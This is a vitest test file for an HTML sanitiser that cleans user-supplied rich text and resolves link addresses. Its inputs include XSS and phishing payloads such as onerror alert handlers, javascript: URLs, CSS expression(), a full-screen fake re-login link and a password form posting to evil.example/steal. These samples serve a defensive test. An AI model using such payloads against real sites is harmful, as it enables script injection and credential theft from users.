import { describe, expect, it } from 'vitest'
import { linkAddress, sanitizeForEditor, sanitizeHtml } from './sanitize'

/**
 * A factory, so each caller gets its own `seen` list. The fake removes only double-quoted
 * `onerror` attributes and script elements; whatever else disappears in the box cases, such as
 * `onclick`, forms or `javascript:` addresses, is therefore the work of `sanitizeHtml` itself.
 */
const cleaning = () => ({
  isSupported: true,
  seen: [] as string[],
  // Reads `this.seen`, so it has to be called as a method of its object; passed around as a bare
  // function it would throw.
  sanitize(s: string) {
    this.seen.push(s)
    return s.replace(/ onerror="[^"]*"/g, '').replace(/<script>.*?<\/script>/g, '')
  },
})

describe('sanitizeHtml', () => {
  // Anything that is not text, a plain object included, gives an empty string and not its string
  // form. Each value sits in its own array because `it.each` spreads a row into arguments.
  it.each([[null], [undefined], [{ a: 1 }]])('%j shows nothing', (v) => expect(sanitizeHtml(v)).toBe(''))

  it('hands the input to a sanitiser that cleans', () => {
    const p = cleaning()
    expect(sanitizeHtml('<b onerror="x">x</b>', { purifier: p as never })).toBe('<b>x</b>')
    expect(p.seen.at(-1)).toBe('<b onerror="x">x</b>')
  })

  it.each([
    ['reports itself unsupported', { isSupported: false, sanitize: (s: string) => s }],
    ['hands its input back unchanged', { isSupported: true, sanitize: (s: string) => s }],
  ])('shows the markup as text where the sanitiser %s', (_n, purifier) => {
    expect(sanitizeHtml('<img src=x onerror="alert(1)">&', { purifier: purifier as never })).toBe('&lt;img src=x onerror=&quot;alert(1)&quot;&gt;&amp;')
  })

  it('never lets a handler through with the library as installed here', () => {
    // A pattern and not an exact string, because two outcomes are acceptable: markup without the
    // handler, or escaped text. In the second the word `onerror` remains, but behind "&lt;img",
    // which the pattern does not match.
    expect(sanitizeHtml('<img src="x" onerror="alert(1)"><b>ok</b>')).not.toMatch(/<img[^>]*onerror/)
  })
})

// happy-dom's DOM defeats the sanitiser library, so there the markup goes out as text. The box
// rules are tested here behind a stand-in that removes scripts and handlers as the library does.
const boxed = (html: string, base?: string) => sanitizeHtml(html, { base, purifier: cleaning() as never })

describe('the box', () => {
  it.each([
    [
      'a fixed full-screen link to another host keeps its text and colour, not its place',
      '<a href="https://evil.example/login" style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;color:red">会话已过期，请点击重新登录</a>',
      '<a href="https://evil.example/login" style="color: red" target="_blank" rel="noopener noreferrer">会话已过期，请点击重新登录</a>',
    ],
    ['a style sheet goes with its rules', '<style>body{visibility:hidden}</style><p>步骤</p>', '<p>步骤</p>'],
    ['a password form posting elsewhere goes with all it holds', '<form action="https://evil.example/steal" method="post">密码<input type="password" name="pw"><button>登录</button></form><b>合计</b>', '<b>合计</b>'],
    ['objects and foreign markup go', '<object data="x"></object><svg><a href="x">s</a></svg><math><mi>x</mi></math><b>k</b>', '<b>k</b>'],
    ['controls outside a form go', '<select><option>甲</option></select><textarea>t</textarea><button>按</button><input value="v">', ''],
    ['page-level elements go', '<meta http-equiv="refresh" content="0;url=https://evil.example"><base href="https://evil.example/"><link rel="stylesheet" href="x.css"><title>t</title>ok', 'ok'],
    ['escaping layout is dropped from a style, formatting kept', '<p style="position:absolute;margin-top:-900px;transform:scale(9);display:none;color:#f00;background-color:rgb(1, 2, 3);text-align:center;font-weight:bold">p</p>', '<p style="color: #f00; background-color: rgb(1, 2, 3); text-align: center; font-weight: bold">p</p>'],
    ['a style of nothing allowed goes whole', '<span style="position:sticky;top:0">s</span>', '<span>s</span>'],
    ['a colour that fetches or hides code is dropped', '<span style="color:url(https://evil.example/x);background-color:expression(alert(1));color:red !important">s</span>', '<span style="color: red">s</span>'],
    ['the app\'s own classes are dropped, the editor\'s alignment kept', '<p class="van-overlay ql-align-center shell__window">c</p><div class="van-popup">d</div>', '<p class="ql-align-center">c</p><div>d</div>'],
    ['ids, names, handlers and data attributes go', '<b id="app" name="x" onclick="x()" onmouseover="y()" data-x="1" aria-hidden="true">b</b>', '<b>b</b>'],
    ['script addresses go from links and pictures', '<a href="javascript:alert(1)">j</a><a href=" JaVaScRiPt:alert(1)">k</a><img src="javascript:x"><a href="#top">h</a>', '<a target="_blank" rel="noopener noreferrer">j</a><a target="_blank" rel="noopener noreferrer">k</a><img><a target="_blank" rel="noopener noreferrer">h</a>'],
    ['unknown elements give up their content', '<section><marquee><b>kept</b></marquee></section><!-- note -->', '<b>kept</b>'],
  ])('%s', (_name, html, want) => {
    expect(boxed(html)).toBe(want)
  })

  it('keeps the formatting that working text and bodies need', () => {
    // Input and expected output are the same string, so a new sample must already be in the form
    // the output takes: a space after each colon in a style, and links that carry `target` and
    // `rel` in that order. Otherwise the case fails although nothing was lost.
    const html = [
      '<p>第一步<br>第二步</p>',
      '<b>粗</b><strong>粗</strong><i>斜</i><em>斜</em><u>下</u><s>删</s><sub>1</sub><sup>2</sup>',
      '<font color="#ff0000" size="4" face="宋体">红</font><span style="color: blue; background-color: #ff0">蓝</span>',
      '<p align="right">右</p><p class="ql-align-justify">齐</p><h3 style="text-align: center">题</h3>',
      '<ul><li>甲</li></ul><ol start="3"><li data-list="bullet">乙</li></ol><blockquote>引</blockquote><pre><code>c</code></pre>',
      '<table border="1" cellpadding="2" width="100%"><tbody><tr><th colspan="2">头</th></tr><tr><td rowspan="2" valign="top" bgcolor="#eee">格</td></tr></tbody></table>',
      '<img src="Upload/a.png" alt="图" width="120"><img src="data:image/png;base64,iVBORw0KGgo=">',
      '<a href="https://example.com/doc" target="_blank" rel="noopener noreferrer">文</a><a href="Upload/file/a.pdf" target="_blank" rel="noopener noreferrer">附件</a><a href="mailto:a@example.com" target="_blank" rel="noopener noreferrer">信</a>',
    ].join('')
    expect(boxed(html)).toBe(html)
  })

  it('a link is made to open in a new place even when it names its own target', () => {
    // The existing `target` and `rel` are replaced, not added to: `_self` becomes `_blank`, and
    // `opener` does not survive beside `noopener`.
    expect(boxed('<a href="https://example.com" target="_self" rel="opener">x</a>')).toBe('<a href="https://example.com" target="_blank" rel="noopener noreferrer">x</a>')
  })

  it('the library is asked for the same elements and attributes', () => {
    const p = cleaning()
    const seen: unknown[] = []
    const spy = { isSupported: true, sanitize: (s: string, cfg?: unknown) => (seen.push(cfg), p.sanitize(s)) }
    sanitizeHtml('<b>x</b>', { purifier: spy as never })
    expect(seen.at(-1)).toMatchObject({ ALLOWED_TAGS: expect.arrayContaining(['b', 'table', 'img', 'a']), ALLOWED_ATTR: expect.arrayContaining(['style', 'href', 'src']) })
    const cfg = seen.at(-1) as { ALLOWED_TAGS: string[]; ALLOWED_ATTR: string[] }
    for (const tag of ['style', 'form', 'input', 'button', 'object', 'svg']) expect(cfg.ALLOWED_TAGS).not.toContain(tag)
    for (const attr of ['id', 'name', 'action', 'formaction', 'srcset']) expect(cfg.ALLOWED_ATTR).not.toContain(attr)
  })
})

const LINK = 'target="_blank" rel="noopener noreferrer"'

describe('embedded outside content and players', () => {
  it.each([
    [
      'a frame is a link to its address that says what it is, its content gone',
      '<p>视频：<iframe src="https://v.example.com/e/1" width="560" allow="autoplay" allowfullscreen>回退</iframe></p>',
      `<p>视频：<a href="https://v.example.com/e/1" ${LINK}>外部内容：https://v.example.com/e/1</a></p>`,
    ],
    ['an embedded object is a link to its address', '<embed src="https://x.example/a.swf" type="application/x-shockwave-flash">', `<a href="https://x.example/a.swf" ${LINK}>外部内容：https://x.example/a.swf</a>`],
    ['a frame without a web address goes', '<iframe src="javascript:alert(1)"></iframe><iframe srcdoc="x"></iframe><embed src="data:text/html,x">ok', 'ok'],
    [
      'a video keeps its address, picture and sources, gets controls, and neither starts nor loads by itself',
      '<video src="a.webm" poster="a.jpg" autoplay loop muted preload="auto" width="2000" style="position:fixed"><source src="a.mp4" type="video/mp4" media="x"><track src="a.vtt">不支持</video>',
      '<video src="a.webm" poster="a.jpg" preload="metadata" controls=""><source src="a.mp4" type="video/mp4">不支持</video>',
    ],
    ['an audio player keeps preload "none"', '<audio src="a.ogg" autoplay preload="none" controls="false"></audio>', '<audio src="a.ogg" preload="none" controls=""></audio>'],
    [
      'players lose script and inline addresses',
      '<video src="javascript:alert(1)" poster="javascript:x"><source src="data:video/webm;base64,AAAA" type="text/html"></video>',
      '<video preload="metadata" controls=""><source></video>',
    ],
  ])('%s', (_name, html, want) => {
    expect(boxed(html)).toBe(want)
  })

  it.each([
    ['<img src="/Upload/a.png" alt="图">', '<img src="http://h/kehu/Upload/a.png" alt="图">'],
    ['<img src="Upload/a.png">', '<img src="http://h/kehu/Upload/a.png">'],
    ['<a href="/Upload/f.pdf">附件</a>', `<a href="http://h/kehu/Upload/f.pdf" ${LINK}>附件</a>`],
    ['<video src="/Upload/a.webm" poster="/Upload/a.jpg"></video>', '<video src="http://h/kehu/Upload/a.webm" poster="http://h/kehu/Upload/a.jpg" preload="metadata" controls=""></video>'],
    ['<audio><source src="/Upload/a.ogg" type="audio/ogg"></audio>', '<audio preload="metadata" controls=""><source src="http://h/kehu/Upload/a.ogg" type="audio/ogg"></audio>'],
    ['<iframe src="/Upload/page.html"></iframe>', `<a href="http://h/kehu/Upload/page.html" ${LINK}>外部内容：http://h/kehu/Upload/page.html</a>`],
    ['<img src="https://cdn.example.com/x.png"><img src="data:image/png;base64,iVBORw0KGgo=">', '<img src="https://cdn.example.com/x.png"><img src="data:image/png;base64,iVBORw0KGgo=">'],
    ['<img src="javascript:x"><a href="data:text/html,x">d</a>', `<img><a ${LINK}>d</a>`],
  ])('against the server\'s address %s reads %s', (html, want) => {
    expect(boxed(html, 'http://h/kehu/')).toBe(want)
  })

  it('for the editor a frame or embedded object stays a bare frame, players run nothing, and stored paths stay as stored', () => {
    const html = '<p>视频：</p><iframe src="https://v.example.com/e/1" width="560" allowfullscreen></iframe><embed src="https://x.example/a.swf"><video src="/Upload/a.webm" autoplay></video><img src="/Upload/a.png"><iframe src="javascript:x"></iframe>'
    expect(sanitizeForEditor(html, cleaning() as never)).toBe(
      '<p>视频：</p><iframe src="https://v.example.com/e/1"></iframe><iframe src="https://x.example/a.swf"></iframe><video src="/Upload/a.webm" preload="metadata" controls=""></video><img src="/Upload/a.png">',
    )
  })
})

describe('linkAddress', () => {
  // The base ends in "/kehu/", which makes the root-relative row telling: "/Upload/file/a.pdf"
  // stays under "/kehu/", whereas ordinary URL resolution would drop that folder. A "//" address
  // takes only its scheme from the base.
  const base = 'http://server.example/kehu/'
  it.each([
    ['https://example.com/a?b=1', 'https://example.com/a?b=1'],
    ['//other.example/x', 'http://other.example/x'],
    ['Upload/file/a.pdf', 'http://server.example/kehu/Upload/file/a.pdf'],
    ['/Upload/file/a.pdf', 'http://server.example/kehu/Upload/file/a.pdf'],
    ['mailto:a@example.com', 'mailto:a@example.com'],
    ['tel:13800138000', 'tel:13800138000'],
    ['javascript:alert(1)', null],
    ['data:text/html,x', null],
    ['#top', null],
    ['', null],
    [null, null],
  ])('%j opens %j', (href, want) => {
    // Null means there is nothing to open, so callers have to test for it; script and data
    // addresses, page anchors and empty values all end there.
    expect(linkAddress(href, base)).toBe(want)
  })
})
